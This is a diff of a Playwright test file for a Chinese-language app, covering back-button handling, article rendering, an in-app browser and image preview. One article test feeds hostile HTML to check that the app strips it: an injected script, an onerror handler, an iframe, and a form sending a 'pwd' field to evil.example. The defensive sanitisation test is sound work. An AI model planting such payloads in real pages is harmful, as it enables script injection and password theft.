@@ -1,5 +1,6 @@
 import { readFileSync } from 'node:fs';
-import { test, expect, type Page } from '@playwright/test';
+import { test, expect } from './fixtures';
+import type { APIRequestContext, Page } from '@playwright/test';
 import { launched, openRegisteredPage, recordLaunches, standIn, startApp, top, SAMPLE_TOKEN, topTitle } from './standIn';
 import { fingerTap } from './touch';
 import { picturesDrawn } from './pictures';
@@ -92,7 +93,7 @@ test.describe('the privacy consent', () => {
 });
 
 test.describe('the back button', () => {
-  test('closes a pushed page, and on the shell asks before leaving', async ({ page }) => {
+  test('closes a pushed page, and on the shell asks before leaving', async ({ page, phone }) => {
     await startApp(page);
     await tab(page, '我的').click();
     await expect(top(page).locator('[data-page="LoginPage"]')).toBeVisible();
@@ -108,7 +109,23 @@ test.describe('the back button', () => {
 
     await page.goBack();
     await page.getByRole('button', { name: '退出' }).click();
-    await expect(page.locator('[data-app-exited]')).toBeVisible();
+    // A phone's app ends natively; a browser tab shows a closed screen.
+    if (phone) await expect.poll(() => phone.store('App').get('exited')).toBe(1);
+    else await expect(page.locator('[data-app-exited]')).toBeVisible();
+  });
+
+  test('the Android back key closes a pushed page, and on the shell asks before leaving', async ({ page, phone }) => {
+    test.skip(phone === null, 'a browser has no back key: its back is the history (above)');
+    await startApp(page);
+    await tab(page, '我的').click();
+    await expect(top(page).locator('[data-page="LoginPage"]')).toBeVisible();
+    await phone!.pressBack();
+    await expect(top(page).locator('[data-page="MainPage"]')).toBeVisible();
+    await expect(page.getByText('确定退出应用吗？')).toHaveCount(0);
+    await phone!.pressBack();
+    await expect(page.getByText('确定退出应用吗？')).toBeVisible();
+    await page.getByRole('button', { name: '退出' }).click();
+    await expect.poll(() => phone!.store('App').get('exited')).toBe(1);
   });
 });
 
@@ -126,25 +143,23 @@ test.describe('the article page', () => {
     await shot(page, 'agreement');
   });
 
-  test('shows hostile HTML without its scripts, handlers, frames or forms', async ({ page }) => {
-    await page.route('**/index.php/wap/Article/getMsg', async (route) => {
-      const hostile = await page.request.post('/__standin/received', { data: {} }).then(() => null);
-      void hostile;
-      await route.fulfill({
-        contentType: 'application/json',
-        body: JSON.stringify({
-          code: 1,
-          msg: 'ok',
-          data: {
-            articleMsg: {
-              title: '活动公告',
-              keywords: '公告',
-              href: '',
-              content: '<p id="notice-text">春节活动正在进行中</p><script>document.title="pwned"</script><img src="/upload/x.jpg" onerror="document.title=\'pwned\'"><iframe src="/partner-pages/shell/next.html"></iframe><form action="https://evil.example/x"><input name="pwd"></form>',
-            },
+  test('shows hostile HTML without its scripts, handlers, frames or forms', async ({ page, request }) => {
+    await standIn(request).next({
+      kind: 'reply',
+      route: 'Article/getMsg',
+      fields: { article_id: '2' },
+      body: JSON.stringify({
+        code: 1,
+        msg: 'ok',
+        data: {
+          articleMsg: {
+            title: '活动公告',
+            keywords: '公告',
+            href: '',
+            content: '<p id="notice-text">春节活动正在进行中</p><script>document.title="pwned"</script><img src="/upload/x.jpg" onerror="document.title=\'pwned\'"><iframe src="/partner-pages/shell/next.html"></iframe><form action="https://evil.example/x"><input name="pwd"></form>',
           },
-        }),
-      });
+        },
+      }),
     });
     await openAgreement(page);
     await expect(top(page).locator('#notice-text')).toHaveText('春节活动正在进行中');
@@ -154,10 +169,8 @@ test.describe('the article page', () => {
     expect(await page.title()).not.toBe('pwned');
   });
 
-  test('a reply with another code leaves the page blank', async ({ page }) => {
-    await page.route('**/index.php/wap/Article/getMsg', (route) =>
-      route.fulfill({ contentType: 'application/json', body: JSON.stringify({ code: 0, msg: '文章不存在', data: null }) }),
-    );
+  test('a reply with another code leaves the page blank', async ({ page, request }) => {
+    await standIn(request).next({ kind: 'reply', route: 'Article/getMsg', fields: { article_id: '2' }, body: JSON.stringify({ code: 0, msg: '文章不存在', data: null }) });
     await openAgreement(page);
     await expect(top(page).locator('[data-article-body]')).toBeVisible();
     await loadSettled(page, '2');
@@ -168,18 +181,18 @@ test.describe('the article page', () => {
 });
 
 test.describe('the in-app browser', () => {
-  async function openLinksPage(page: Page) {
+  async function openLinksPage(page: Page, request: APIRequestContext) {
     await recordLaunches(page);
-    await page.route('**/index.php/wap/Banner/getList', (route) =>
-      route.fulfill({
-        contentType: 'application/json',
-        body: JSON.stringify({
-          code: 1,
-          msg: 'ok',
-          data: { list: [{ id: 1, img: 'upload/banner/生活服务.jpg', type: '1', type_value: '', title: '生活服务', href: '/partner-pages/shell/links.html', is_show: 'Y', color: '', detail_img: '' }] },
-        }),
+    await standIn(request).next({
+      kind: 'reply',
+      route: 'Banner/getList',
+      fields: { cat_id: '2' },
+      body: JSON.stringify({
+        code: 1,
+        msg: 'ok',
+        data: { list: [{ id: 1, img: 'upload/banner/生活服务.jpg', type: '1', type_value: '', title: '生活服务', href: '/partner-pages/shell/links.html', is_show: 'Y', color: '', detail_img: '' }] },
       }),
-    );
+    });
     await startApp(page);
     await page.getByTestId('top-banner').locator('[data-banner-index="0"]').first().click();
     const frame = top(page).frameLocator('[data-web-view] iframe');
@@ -187,8 +200,8 @@ test.describe('the in-app browser', () => {
     return frame;
   }
 
-  test('hands payment, WeChat, phone and map links to the system once each and opens unknown schemes not at all', async ({ page }) => {
-    const frame = await openLinksPage(page);
+  test('hands payment, WeChat, phone and map links to the system once each and opens unknown schemes not at all', async ({ page, request }) => {
+    const frame = await openLinksPage(page, request);
     await shot(page, 'web-view');
     await expect(topTitle(page)).toHaveText('生活服务');
     await expect(top(page).getByRole('button', { name: '在浏览器中打开' })).toBeHidden();
@@ -205,8 +218,8 @@ test.describe('the in-app browser', () => {
     await expect(frame.getByRole('heading', { name: '曦禾生活服务' })).toBeVisible();
   });
 
-  test('a page that navigates by script hands its WeChat link on and opens an unknown scheme not at all', async ({ page }) => {
-    const frame = await openLinksPage(page);
+  test('a page that navigates by script hands its WeChat link on and opens an unknown scheme not at all', async ({ page, request }) => {
+    const frame = await openLinksPage(page, request);
     await afterLinkHandled(page, 'weixin://dl/business/?t=script', () => frame.locator('#script-weixin').click());
     await afterLinkHandled(page, 'market://details?id=script', () => frame.locator('#script-unknown').click());
     expect(await launched(page)).toEqual(['weixin://dl/business/?t=script']);
@@ -214,8 +227,8 @@ test.describe('the in-app browser', () => {
     await shot(page, 'web-view-script');
   });
 
-  test('follows links inside the page, and back steps through them before closing', async ({ page }) => {
-    const frame = await openLinksPage(page);
+  test('follows links inside the page, and back steps through them before closing', async ({ page, request }) => {
+    const frame = await openLinksPage(page, request);
     await frame.locator('#next').click();
     await expect(frame.locator('#next-page')).toBeVisible();
     await page.goBack();
@@ -271,7 +284,8 @@ test.describe('the region picker', () => {
 });
 
 test.describe('the image preview', () => {
-  test('pages through images with dots, saves the one shown, and closes on a tap', async ({ page }) => {
+  test('pages through images with dots, saves the one shown, and closes on a tap', async ({ page, phone }) => {
+    test.fixme(phone !== null, 'on a phone the picture goes to the photo album through the Media plugin, which the phone mode has no stand-in for yet');
     await startApp(page);
     await openShared(page, 'PreviewImagesWidget', { images: ['poster/海报一.jpg', 'poster/海报二.jpg', 'poster/海报三.jpg'], startIndex: 1 });
     const preview = top(page).locator('[data-page="PreviewImagesWidget"]');
@@ -299,7 +313,8 @@ test.describe('the image preview', () => {
 });
 
 test.describe('the shareable article page', () => {
-  test('shows the article and its share sheet; saving the picture downloads it', async ({ page }) => {
+  test('shows the article and its share sheet; saving the picture downloads it', async ({ page, phone }) => {
+    test.fixme(phone !== null, 'on a phone the picture goes to the photo album through the Media plugin, which the phone mode has no stand-in for yet');
     await startApp(page);
     await openShared(page, 'ShareArticlePage', { id: '41' });
     await expect(top(page).getByRole('heading', { name: '冬季养生：一碗好汤暖全家' })).toBeVisible();
